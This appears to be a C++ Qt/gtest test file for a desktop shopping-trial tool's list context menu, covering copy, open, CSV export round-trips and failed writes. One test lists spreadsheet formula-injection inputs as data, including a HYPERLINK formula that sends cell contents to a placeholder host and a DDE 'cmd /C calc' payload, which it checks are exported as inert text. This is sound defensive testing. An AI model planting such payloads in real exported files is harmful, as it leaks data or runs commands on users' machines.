/*
 * Drives the list view's context menu the way a user would, with synthetic mouse, keyboard and
 * context-menu events on the shell window's list, and checks which entries are enabled, what they
 * put on the clipboard or open, and that no right click refreshes the detail panel (the demo
 * server's request count stays put). Rows reach the view only through `append_row` followed by
 * `publish`. Export tests swap `window().export_dialogs` for lambdas that return a fixed path and
 * collect failure messages. The written file is then parsed by an independent CSV reader and
 * compared cell by cell with the window's rows. Failed writes are forced through a path under a
 * plain file, a read-only folder and an `RLIMIT_FSIZE` limit.
 */
#include <csignal>
#include <optional>
#include <string>
#include <vector>

#include <sys/resource.h>
#include <unistd.h>

#include <QApplication>
#include <QClipboard>
#include <QContextMenuEvent>
#include <QDir>
#include <QFile>
#include <QMenu>
#include <QTemporaryDir>

#include "demo/catalogue.h"
#include "demo/listing_page.h"
#include "shell/qt/list_view.h"
#include "shell/qt/listing_model.h"
#include "shell/qt/qt_text.h"
#include "shell_fixture.h"
#include "support/trial_row.h"
#include "text/code_page.h"
#include "url_catcher.h"

namespace trialdesk {
namespace {

using testing::ShellTest;
using testing::UrlCatcher;

// The list's context menu as the user meets it.
class ListMenuTest : public ShellTest {
protected:
    ListView* view() { return window().list_view(); }
    // Centre of the row's title cell in viewport coordinates, since `visualRect` is relative to
    // the viewport, which is also where mouse events are sent.
    QPoint row_point(int row) { return view()->visualRect(view()->model()->index(row, kColumnTitle)).center(); }
    std::string suffix() const { return ".trialdesk.localhost:" + std::to_string(demo_.port()); }

    // A row for a catalogue trial, as a collection writes it.
    void add_trial_row(int id) {
        // The first cell is the row number, counting from 1, so the new row takes `row_count() +
        // 1`; the suffix carries the demo server's port.
        window().append_row(testing::trial_row_cells(window().row_count() + 1, id, suffix()));
        // Appending alone leaves the row out of the view, as the export test relies on; `publish`
        // makes it visible and clickable.
        window().listing()->publish();
    }
    void add_row(const TextList& cells) {
        window().append_row(cells);
        window().listing()->publish();
    }

    // Null when no popup is open or the open popup is not a `QMenu`; tests use this to check that
    // a chosen entry closed the menu.
    static QMenu* open_menu() { return qobject_cast<QMenu*>(QApplication::activePopupWidget()); }

    // The right button at `at` in the rows' area: the window system sends
    // the press, then the context menu event, to the widget under it.
    QMenu* right_click(QPoint at) {
        QWidget* viewport = view()->viewport();
        // The press comes before the context menu event, as from the window system; the test then
        // expects the row under the pointer to be the current row.
        QTest::mousePress(viewport, Qt::RightButton, {}, at);
        QContextMenuEvent event(QContextMenuEvent::Mouse, at, viewport->mapToGlobal(at));
        QApplication::sendEvent(viewport, &event);
        QTest::mouseRelease(viewport, Qt::RightButton, {}, at);
        return open_menu();
    }
    QMenu* right_click_row(int row) { return right_click(row_point(row)); }

    static QStringList entries(QMenu* menu) {
        // A separator becomes "-" and a disabled entry gains " (off)", so one list comparison
        // checks both the text and the enabled state.
        QStringList texts;
        for (QAction* action : menu->actions())
            texts << (action->isSeparator() ? QStringLiteral("-")
                                            : action->text() + (action->isEnabled() ? "" : " (off)"));
        return texts;
    }
    // Clicks the entry, as the user does.
    static void choose(QMenu* menu, const char8_t* text) {
        for (QAction* action : menu->actions()) {
            if (action->text() != to_qstring(text)) continue;
            // A real click at the entry's centre, so a disabled entry does nothing, as it would
            // for the user.
            QTest::mouseClick(menu, Qt::LeftButton, {}, menu->actionGeometry(action).center());
            return;
        }
        // Records a failure without ending the test; the cast makes gtest print the `char8_t` text
        // as a string.
        ADD_FAILURE() << "no entry " << reinterpret_cast<const char*>(text);
    }
};

// A CSV reader written from RFC 4180's grammar, apart from the writer:
// fields split by commas, records by CR LF, a quoted field may hold commas,
// line breaks and doubled quotes. With more `separators` it splits as a
// spreadsheet's import does (LibreOffice's splits on comma, semicolon and
// tab by default).
std::vector<QStringList> read_csv(const QString& text, const QString& separators = QStringLiteral(",")) {
    std::vector<QStringList> records;
    QStringList record;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        // At the end `next` is a null `QChar`, so a trailing quote or CR matches no two-character
        // rule.
        const QChar next = i + 1 < text.size() ? text[i + 1] : QChar();
        if (quoted) {
            // Inside quotes a doubled quote yields one quote character, and the second is skipped.
            if (c == '"' && next == '"') {
                field += c;
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == '"' && field.isEmpty()) {
            quoted = true;
        } else if (separators.contains(c)) {
            record << field;
            field.clear();
        } else if (c == '\r' && next == '\n') {
            record << field;
            records.push_back(record);
            record.clear();
            field.clear();
            ++i;
        } else {
            field += c;  // a bare line break too: the reader sees it as text
        }
    }
    // Keeps a last record that has no final CR LF; for "a,b\r\n" both `field` and `record` are
    // empty here, so no empty record is added.
    if (!field.isEmpty() || !record.isEmpty()) records.push_back(record << field);
    return records;
}

QByteArray file_bytes(const QString& path) {
    QFile file(path);
    // A sentinel that no expected content equals, so a missing file fails the comparison visibly.
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("(unreadable)");
}

void write_file(const QString& path, const QByteArray& bytes) {
    QFile file(path);
    // A failed ASSERT returns only from this helper, so the caller carries on.
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(bytes);
}

// Writes beyond this size fail with EFBIG, as on a full disk (setrlimit(2)).
class FileSizeLimit {
public:
    explicit FileSizeLimit(rlim_t bytes) {
        // The old limit is saved for the destructor. With SIGXFSZ ignored, a write past the limit
        // fails with EFBIG instead of ending the process.
        getrlimit(RLIMIT_FSIZE, &old_);
        old_handler_ = std::signal(SIGXFSZ, SIG_IGN);
        rlimit limit = old_;
        limit.rlim_cur = bytes;
        // Only the soft limit changes, so the destructor can restore it without privilege.
        setrlimit(RLIMIT_FSIZE, &limit);
    }
    ~FileSizeLimit() {
        // The limit is restored before the signal handler, so no later write meets the limit under
        // the default handler.
        setrlimit(RLIMIT_FSIZE, &old_);
        std::signal(SIGXFSZ, old_handler_);
    }

private:
    rlimit old_{};
    void (*old_handler_)(int) = nullptr;
};

// The menu as `entries` renders it with every entry enabled.
QStringList all_on() {
    return {to_qstring(u8"打开商品页面"), to_qstring(u8"复制商品地址"), to_qstring(u8"复制整行"), QStringLiteral("-"),
            to_qstring(u8"导出列表…"), to_qstring(u8"申请记录…")};
}

TEST_F(ListMenuTest, TheRightButtonActsOnTheRowUnderThePointerAndLeavesThePanelAlone) {
    UrlCatcher browser;
    for (int id : {1'000'000, 1'000'001, 1'000'002}) add_trial_row(id);
    window().set_cell_text(1, kColumnResult, gbk(u8"申请成功"));
    // Selecting row 0 with the left button refreshes the panel, which costs three requests; later
    // checks compare against this count.
    QTest::mouseClick(view()->viewport(), Qt::LeftButton, {}, row_point(0));
    const std::size_t requests = demo_.requests().size();
    ASSERT_EQ(requests, 3u);  // the panel shows row 0
    const GbkText shown = window().text(Control::标签_商品地址);

    // The same right click selects row 2, as checked next, and opens the menu.
    QMenu* menu = right_click_row(2);
    ASSERT_NE(menu, nullptr);
    EXPECT_EQ(entries(menu), all_on());
    EXPECT_EQ(window().current_row(), 2);  // the row it acts on is the selected one
    choose(menu, u8"打开商品页面");
    EXPECT_EQ(browser.opened, QStringList{to_qstring(window().cell_text(2, kColumnAddress))});
    EXPECT_EQ(open_menu(), nullptr);  // chosen: the menu is gone

    choose(right_click_row(1), u8"复制商品地址");
    EXPECT_EQ(QGuiApplication::clipboard()->text(), to_qstring(window().cell_text(1, kColumnAddress)));
    choose(right_click_row(1), u8"复制整行");
    // The whole row is the cells joined by tabs, up to the result column set above; the check
    // state is not included.
    EXPECT_EQ(QGuiApplication::clipboard()->text(),
              to_qstring(u8"2\t经典保温杯 2号\t42\t171\t不包邮\t1000001\t") +
                  to_qstring(window().cell_text(1, kColumnAddress)) + to_qstring(u8"\t申请成功"));

    // No right click refreshed the panel.
    EXPECT_EQ(demo_.requests().size(), requests);
    EXPECT_EQ(window().text(Control::标签_商品地址), shown);
}

TEST_F(ListMenuTest, TheMenuKeyAndShiftF10OpenItForTheSelectedRow) {
    for (int id : {1'000'000, 1'000'001}) add_trial_row(id);
    view()->setFocus(Qt::TabFocusReason);
    QTest::keyClick(view(), Qt::Key_Down);
    QTest::keyClick(view(), Qt::Key_Down);
    ASSERT_EQ(window().current_row(), 1);

    // A keyboard-reason event with zero positions, so the view has to place the menu at the
    // selected row itself.
    QContextMenuEvent menu_key(QContextMenuEvent::Keyboard, QPoint(), QPoint());
    QApplication::sendEvent(view(), &menu_key);
    QMenu* menu = open_menu();
    ASSERT_NE(menu, nullptr);
    // It opens where the row is, not wherever the pointer happens to be.
    EXPECT_TRUE(view()->viewport()->rect().contains(view()->viewport()->mapFromGlobal(menu->pos())));
    choose(menu, u8"复制商品地址");
    EXPECT_EQ(QGuiApplication::clipboard()->text(), to_qstring(window().cell_text(1, kColumnAddress)));

    // Shift+F10 is sent as a key press, so it goes through the view's key handling rather than a
    // context menu event.
    QTest::keyClick(view(), Qt::Key_F10, Qt::ShiftModifier);
    ASSERT_NE(open_menu(), nullptr);
    EXPECT_EQ(entries(open_menu()), all_on());
    open_menu()->close();
    EXPECT_TRUE(demo_.requests().empty());
}

TEST_F(ListMenuTest, EntriesWithNothingToActOnAreOff) {
    const auto off = [](const char8_t* text) { return to_qstring(text) + " (off)"; };
    // A point in an empty viewport: the row entries and the export are off, and only 申请记录 stays
    // on.
    QMenu* menu = right_click(QPoint(100, 100));  // an empty list
    ASSERT_NE(menu, nullptr);
    EXPECT_EQ(entries(menu), (QStringList{off(u8"打开商品页面"), off(u8"复制商品地址"), off(u8"复制整行"),
                                          QStringLiteral("-"), off(u8"导出列表…"),
                                          to_qstring(u8"申请记录…")}));
    menu->close();

    // A trial whose listing named no page: nothing to open or copy but the
    // row, whose tabs and line breaks would split it when pasted.
    add_row({ascii("1"), gbk(u8"保温杯\t加厚\r\n新款"), ascii("5"), ascii("9"), gbk(u8"包邮")});
    menu = right_click_row(0);
    EXPECT_EQ(entries(menu), (QStringList{off(u8"打开商品页面"), off(u8"复制商品地址"), to_qstring(u8"复制整行"),
                                          QStringLiteral("-"), to_qstring(u8"导出列表…"),
                                          to_qstring(u8"申请记录…")}));
    choose(menu, u8"复制整行");
    // The tab, the CR and the LF each become a space, so "\r\n" gives two; the three missing cells
    // still give empty fields after the last tab.
    EXPECT_EQ(QGuiApplication::clipboard()->text(), to_qstring(u8"1\t保温杯 加厚  新款\t5\t9\t包邮\t\t\t"));

    // Below the rows: the list can be exported, no row acted on.
    menu = right_click(QPoint(100, view()->viewport()->height() - 5));
    EXPECT_EQ(entries(menu), (QStringList{off(u8"打开商品页面"), off(u8"复制商品地址"), off(u8"复制整行"),
                                          QStringLiteral("-"), to_qstring(u8"导出列表…"),
                                          to_qstring(u8"申请记录…")}));
    menu->close();
}

TEST_F(ListMenuTest, ExportWritesEveryRowAsCsvThatReadsBackWithTheChineseIntact) {
    QTemporaryDir folder;
    const QString path = folder.filePath(to_qstring(u8"试用列表.csv"));
    // An earlier file at the chosen path; after the export it must be the only file in the folder.
    write_file(path, "an earlier export");
    QStringList messages;
    window().export_dialogs = {.choose_path = [&](QWidget*) { return path; },
                               .show_failure = [&](QWidget*, const QString& message) { messages << message; }};

    add_trial_row(1'000'000);
    add_row({ascii("2"), gbk(u8"加厚保温杯,500ml,两只装"), ascii("5"), ascii("9"), gbk(u8"包邮"), ascii("77"),
             ascii("http://vip.trialdesk.localhost/77.html")});
    // Quotes inside the title and a comma inside a number both need quoting to survive the round
    // trip.
    add_row({ascii("3"), gbk(u8"\"限量\"面霜 \"新款\""), ascii("1,000"), ascii("3")});
    add_row({ascii("4"), gbk(u8"两行\r\n标题"), ascii(""), ascii(" 7 ")});
    window().set_check_state(1, 1);
    window().set_cell_text(1, kColumnResult, gbk(u8"申请成功"));
    window().set_cell_text(2, kColumnResult, gbk(u8"申请失败"));
    // No `publish`: the export reads the window's rows, not only those the view shows.
    window().append_row({ascii("5"), gbk(u8"刚到的一行")});  // not yet in the view: exported too

    choose(right_click_row(0), u8"导出列表…");
    EXPECT_TRUE(messages.isEmpty()) << messages.join(QStringLiteral("; ")).toStdString();
    const QByteArray bytes = file_bytes(path);
    // A UTF-8 byte order mark, which is skipped before decoding below.
    ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
    EXPECT_TRUE(bytes.endsWith("\r\n"));
    const std::vector<QStringList> records = read_csv(QString::fromUtf8(bytes.mid(3)));
    // One header record plus the five rows.
    ASSERT_EQ(records.size(), 1u + 5u);
    EXPECT_EQ(records[0], (QStringList{to_qstring(u8"勾选"), QStringLiteral("ID"), to_qstring(u8"商品名称"),
                                       to_qstring(u8"试用份数"), to_qstring(u8"申请人数"), to_qstring(u8"是否包邮"),
                                       to_qstring(u8"商品ID"), to_qstring(u8"商品地址"), to_qstring(u8"申请状态")}));
    for (int row = 0; row < window().row_count(); ++row) {
        SCOPED_TRACE(row);
        // Column 0 of each record is the check state as a number, followed by every cell of the
        // row.
        QStringList expected{QString::number(window().check_state(row))};
        for (int column = 0; column < kColumnCount; ++column) expected << to_qstring(window().cell_text(row, column));
        EXPECT_EQ(records[static_cast<std::size_t>(row) + 1], expected);
    }
    EXPECT_EQ(records[2][2], to_qstring(u8"加厚保温杯,500ml,两只装"));
    // No temporary or backup file is left beside the export.
    EXPECT_EQ(QDir(folder.path()).entryList(QDir::Files), QStringList{to_qstring(u8"试用列表.csv")});
}

// What a spreadsheet's "Trim spaces" may take from the front of a cell.
QString trimmed_in_front(QString field) {
    while (!field.isEmpty() && field.front().isSpace()) field.remove(0, 1);
    // `QChar::isSpace` also takes the tab, CR, LF and the ideographic space U+3000, which is what
    // the cases below hide formulas behind.
    return field;
}

TEST_F(ListMenuTest, CellsThatASpreadsheetWouldRunAsFormulasAreExportedAsText) {
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("list.csv"));
    window().export_dialogs = {.choose_path = [&](QWidget*) { return path; },
                               .show_failure = [](QWidget*, const QString&) {}};
    const struct {
        const char* cell;      // UTF-8
        const char* exported;  // UTF-8
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"go\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"go\")"},
        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
        {"\t=1", "'\t=1"},
        {"\tplain", "'\tplain"},
        // Formulas behind what a spreadsheet trims.
        {" =1+1", "' =1+1"},
        {"\u3000=1+1", "'\u3000=1+1"},
        {" \t\u3000+1", "' \t\u3000+1"},
        {"\r\n-1", "'\r\n-1"},
        {"\n@SUM(1)", "'\n@SUM(1)"},
        // Separators a spreadsheet splits on besides the comma: the
        // formula behind them stays inside the cell.
        {"保温杯;=1+1", "保温杯;=1+1"},
        {"保温杯\t=1+1", "保温杯\t=1+1"},
        {"保温杯; +1;\t-1", "保温杯; +1;\t-1"},
        {"a=1", "a=1"},
        {"  ", "  "},
        {"100", "100"},
    };
    // Each case becomes the title of a row with ID "1".
    for (const auto& c : cases) add_row({ascii("1"), utf8_to_gbk(c.cell)});
    choose(right_click_row(0), u8"导出列表…");
    const QString text = QString::fromUtf8(file_bytes(path).mid(3));
    // A record's column 0 is the check state and column 1 the ID, so the title is field 2.
    const std::vector<QStringList> records = read_csv(text);
    ASSERT_EQ(records.size(), 1u + std::size(cases));
    for (std::size_t i = 0; i < std::size(cases); ++i) {
        SCOPED_TRACE(cases[i].cell);
        EXPECT_EQ(records[i + 1][2], QString::fromUtf8(cases[i].exported));
    }
    // Read as a spreadsheet splits it, every field comes back whole, and
    // none starts a formula once trimmed.
    EXPECT_EQ(read_csv(text, QStringLiteral(",;\t")), records);
    for (const QStringList& record : records) {
        for (const QString& field : record) {
            SCOPED_TRACE(field.toStdString());
            const QString trimmed = trimmed_in_front(field);
            // Header and number fields are checked too, not just the titles.
            EXPECT_FALSE(!trimmed.isEmpty() && QStringLiteral("=+-@").contains(trimmed.front()));
        }
    }
}

TEST_F(ListMenuTest, AFailedExportShowsAMessageAndChangesNothingElse) {
    add_trial_row(1'000'000);
    add_trial_row(1'000'001);
    QTemporaryDir folder;
    // A plain file standing where the first case expects a folder, so no file can be created under
    // it.
    write_file(folder.filePath("plain.txt"), "a file, no folder");
    QDir(folder.path()).mkdir(QStringLiteral("read-only"));
    const QString earlier = folder.filePath(QStringLiteral("list.csv"));
    const QString read_only_earlier = folder.filePath(QStringLiteral("read-only/list.csv"));
    write_file(earlier, "an earlier export");
    write_file(read_only_earlier, "an earlier export");
    // Write permission is removed only after the earlier export inside was written.
    QFile::setPermissions(folder.filePath(QStringLiteral("read-only")), QFile::ReadOwner | QFile::ExeOwner);

    const struct {
        const char* intent;
        QString path;
        // 64 bytes is less than the export, so the write fails partway; the check below then
        // requires the earlier file to keep its bytes.
        rlim_t size_limit;  // 0: none
        bool message;
        bool runs = true;
    } cases[] = {
        {"a folder that is a file", folder.filePath(QStringLiteral("plain.txt/list.csv")), 0, true},
        {"a full disk", earlier, 64, true},
        // Permissions do not stop root, as whom tests may well run.
        {"a folder without write permission", read_only_earlier, 0, true, geteuid() != 0},
        {"the save dialog cancelled", QString(), 0, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.intent);
        // Skipped cases still leave their trace scope, but check nothing.
        if (!c.runs) continue;
        QStringList messages;
        window().export_dialogs = {.choose_path = [&](QWidget*) { return c.path; },
                                   .show_failure = [&](QWidget*, const QString& message) { messages << message; }};
        {
            // The limit lives only while the export runs, so reading files back and gtest's own
            // output are not limited.
            std::optional<FileSizeLimit> limit;
            if (c.size_limit > 0) limit.emplace(c.size_limit);
            choose(right_click_row(1), u8"导出列表…");
        }
        ASSERT_EQ(messages.size(), c.message ? 1 : 0);
        if (c.message) {
            // The message names the failing path with the platform's separators.
            EXPECT_TRUE(messages[0].contains(QDir::toNativeSeparators(c.path))) << messages[0].toStdString();
        }
        EXPECT_EQ(file_bytes(earlier), "an earlier export");
        EXPECT_EQ(file_bytes(read_only_earlier), "an earlier export");
        EXPECT_EQ(file_bytes(folder.filePath("plain.txt")), "a file, no folder");
        // Any file a failed write leaves beside the target would show up here.
        EXPECT_EQ(QDir(folder.path()).entryList(QDir::Files),
                  (QStringList{QStringLiteral("list.csv"), QStringLiteral("plain.txt")}));
        EXPECT_EQ(QDir(folder.filePath(QStringLiteral("read-only"))).entryList(QDir::Files),
                  QStringList{QStringLiteral("list.csv")});
    }
    // Write permission is given back so the temporary folder can delete its tree.
    QFile::setPermissions(folder.filePath(QStringLiteral("read-only")),
                          QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    // No failure changed the selection or the rows.
    EXPECT_EQ(window().current_row(), 1);  // the list is as it was
    EXPECT_EQ(window().row_count(), 2);
}

}  // namespace
}  // namespace trialdesk
